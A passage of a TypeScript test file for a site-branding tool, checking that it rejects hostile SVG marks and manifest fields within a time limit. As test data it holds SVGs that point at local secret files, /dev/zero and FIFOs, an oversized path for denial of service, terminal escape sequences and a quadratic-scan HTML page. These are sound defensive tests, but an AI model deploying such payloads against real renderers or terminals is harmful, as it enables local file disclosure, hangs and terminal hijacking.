    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 10 10">${body}<rect width="9" height="9" fill="#F2C14E"/></svg>`;
  // Drawn by a shape, so that resvg reads what the filter's image names.
  const feImage = (href: string) =>
    `<filter id="f"><feImage xlink:href="${href}"/></filter><rect width="5" height="5" fill="#F2C14E" filter="url(#f)"/>`;
  let segments = 'M0 0';
  // The coordinates stay between 0 and 9, inside the 10 by 10 view box; i = 3 gives "L3 1", as 21
  // % 10 is 1. The M and the trailing rect add a few points of their own, so the expected message
  // leaves the last two digits of 400xx open.
  for (let i = 0; i < 40_000; i++) segments += ` L${i % 10} ${(i * 7) % 10}`;

  /** brand on the loopback site, killed if it runs past the limit and some; with how long it took. */
  function timedBrand(dir: string, args: string[]) {
    const started = Date.now();
    return new Promise<{ status: number | null; stdout: string; stderr: string; seconds: number }>((resolve) => {
      const env: NodeJS.ProcessEnv = { ...process.env, NODE_EXTRA_CA_CERTS: caFile };
      const child = spawn(process.execPath, [join(root, 'scripts', 'identity', 'brand.mjs'), ...args], {
        cwd: dir,
        env,
      });
      // A killed child closes with a null status, so the test fails on its status check instead of
      // hanging.
      const killer = setTimeout(() => child.kill('SIGKILL'), (LIMIT_S + 20) * 1000);
      let [stdout, stderr] = ['', ''];
      child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
      child.stderr.on('data', (chunk: Buffer) => (stderr += chunk.toString()));
      child.on('close', (status) => {
        // Without this the timer would stay pending after the child had ended.
        clearTimeout(killer);
        resolve({ status, stdout, stderr, seconds: (Date.now() - started) / 1000 });
      });
      child.stdin.end();
    });
  }

  it.each([
    [
      'a local file by its path',
      hostileMark(`<use href="${secret}#a"/>`),
      /<use> #1 refers to ".*secret\.svg#a", outside the mark/,
    ],
    [
      'a local file as a filter image',
      hostileMark(feImage(`file://${secret}`)),
      /<feImage> #1 draws an image into a filter/,
    ],
    ['/dev/zero', hostileMark(feImage('/dev/zero')), /<feImage> #1 draws an image into a filter: remove the filter$/],
    ['a FIFO', hostileMark(`<image href="${fifo}" width="5" height="5"/>`), /<image> #1 is an embedded image/],
    ['a FIFO as a filter image', hostileMark(feImage(fifo)), /<feImage> #1 draws an image into a filter/],
    [
      '40,000 path segments',
      hostileMark(`<path fill="#112233" d="${segments}Z"/>`),
      /is too detailed for an icon, with 400\d\d path points \(at most \d+ are taken\): simplify the paths/,
    ],
  ])('keeps the mark, with one line, within the limit, given %s', async (_name, mark, note) => {
    // The mark is served by the site here, so brand refuses it with a note and still exits with 0;
    // the same kind of mark already in a project makes generate --check fail.
    site = linked(ACME, mark);
    const dir = project();
    const result = await timedBrand(dir, [`${origin}/`, '--yes', '--timeout', String(LIMIT_S)]);
    expect(result.status, result.stderr).toBe(0);
    // The whole list is compared, so a second line about the mark would fail as well as a missing
    // one.
    const notes = result.stdout.split('\n').filter((line) => line.includes('assets-src/mark.svg stays'));
    expect(notes).toEqual([expect.stringMatching(/^note: assets-src\/mark\.svg stays: https:\/\/.*\/mark\.svg: /)]);
    expect(notes[0]).toMatch(note);
    // The time covers Node's start, the requests and the reading of the mark, measured from just
    // before the child is spawned.
    expect(result.seconds).toBeLessThan(LIMIT_S);
    expect(markIn(dir)).toBe(shippedMark);
    // The rest of what the site proposes is still taken.
    expect(identityIn(dir)).toMatchObject({ label: 'Acme Tours' });
  });

  it('stops generate --check on such a mark in the project, in one line, within the limit', () => {
    const dir = project();
    writeFileSync(join(dir, 'identity.json'), shipped);
    writeFileSync(join(dir, 'assets-src', 'mark.svg'), hostileMark(feImage(fifo)));
    const started = Date.now();
    // Blocking is fine here: the mark is a file in the project and the loopback server has no part
    // in this run. The timeout and SIGKILL stand in for the timer that timedBrand sets.
    const result = spawnSync(process.execPath, [join(root, 'scripts', 'identity', 'generate.mjs'), '--check'], {
      cwd: dir,
      encoding: 'utf8',
      timeout: (LIMIT_S + 20) * 1000,
      killSignal: 'SIGKILL',
    });
    expect(result.status).toBe(1);
    expect(result.stderr.trim().split('\n')).toEqual([
      'assets-src/mark.svg: <feImage> #1 draws an image into a filter: remove the filter',
    ]);
    expect((Date.now() - started) / 1000).toBeLessThan(LIMIT_S);
  });

  // eslint-disable-next-line no-control-regex -- control characters are what this looks for
  const TERMINAL_CONTROLS = /[\u0000-\u0009\u000b-\u001f\u007f-\u009f\u202a-\u202e\u2066-\u2069]/;
  // The pattern covers the C0 and C1 controls, DEL and the characters that change text direction.
  // It leaves out the line feed, U+000A, because the output is made of lines.
  it('shows what the site sent as escapes, never as bytes the terminal would run', async () => {
    // A manifest that sets the terminal's title, then one whose name would clear the screen (C1's CSI).
    site = {
      '/': page('<link rel="manifest" href="/m.json">'),
      '/m.json': ['application/manifest+json', '\u001b]0;owned\u0007{}'],
    };
    // The body fails as JSON at its first character, so this follows the error path to stderr,
    // where the parser's message may quote the input. The run below follows the notes on stdout.
    const broken = await timedBrand(project(), [`${origin}/`, '--yes']);
    expect(broken.status).toBe(1);
    expect(broken.stderr.trim().split('\n')).toEqual([expect.stringMatching(/\/m\.json is not JSON \(.*\\u001b/)]);
    expect(broken.stderr).not.toMatch(TERMINAL_CONTROLS);

    site = linked({ ...ACME, short_name: 'Acme\u009b2J\u202eTours', theme_color: '\u001b[31mred' });
    const noted = await timedBrand(project(), [`${origin}/`, '--yes']);
    expect(noted.status, noted.stderr).toBe(0);
    // The doubled backslashes expect the escape spelled out as visible text, a backslash, a "u"
    // and four digits, in place of the character itself.
    expect(noted.stdout).toContain('the manifest\'s short_name "Acme\\u009b2J\\u202eTours"');
    expect(noted.stdout).toContain('the manifest\'s theme_color "\\u001b[31mred" is not a CSS colour');
    expect(noted.stdout).not.toMatch(TERMINAL_CONTROLS);
  });

  it('reads a megabyte page of "<!--" at once, and says in one line that it links no manifest', async () => {
    // 4 * (262,144 - 1) is 1,048,572 bytes, four short of 1 MiB, so the page passes the size cap
    // and has to be scanned. No comment is ever closed, so a scan that searched to the end again
    // from each opening would take quadratic time.
    site = { '/': ['text/html', '<!--'.repeat(256 * 1024 - 1)] };
    const dir = project();
    const result = await timedBrand(dir, [`${origin}/`, '--yes', '--timeout', String(LIMIT_S)]);
    expect(result.status).toBe(1);
    expect(result.stderr.trim().split('\n')).toEqual([expect.stringMatching(/ links no web app manifest/)]);
    expect(result.seconds).toBeLessThan(LIMIT_S);
  });
});

describe('reading the site', () => {
  // The rows cover upper-case names, single and missing quotes, a rel with several words and an
  // &amp; in the address. Relative addresses resolve against the page: "a.json" on /dir/page gives
  // /dir/a.json, while "/a.json" starts at the root.
  it.each([
    ['<link rel="manifest" href="/a.json">', 'https://s.example/a.json'],
    ["<LINK REL='Manifest' HREF='a.json'>", 'https://s.example/dir/a.json'],
    ['<link rel="preload manifest" href=a.json?x=1&amp;y=2>', 'https://s.example/dir/a.json?x=1&y=2'],
    ['<link rel="icon" href="/i.png"><link rel="stylesheet" href="/m.css">', undefined],
    ['<!-- <link rel="manifest" href="/a.json"> -->', undefined],
  ])('finds the manifest in %s', (html, expected) => {
    expect(manifestLink(html, 'https://s.example/dir/page')).toBe(expected);
  });

  // An icon counts as SVG by its type or, when it has none, by the ending of its address. A
  // monochrome icon is passed over, and sizes "any" beats a fixed size even when it is listed
  // later. With no SVG the result is undefined.
  it.each([
    [[{ src: '/a.png', type: 'image/png' }], undefined],
    [[{ src: '/a.svg' }], 'https://s.example/a.svg'],
    [
      [
        { src: '/m.svg', purpose: 'monochrome' },
        { src: '/b', type: 'image/svg+xml', sizes: '48x48' },
      ],
      'https://s.example/b',
    ],
    [
      [
        { src: '/small.svg', sizes: '48x48' },
        { src: '/any.svg', sizes: 'any' },
      ],
      'https://s.example/any.svg',
    ],
  ])('takes the SVG icon of %j', (icons, expected) => {
    expect(svgIcon({ icons }, 'https://s.example/m.json')).toBe(expected);
  });
});
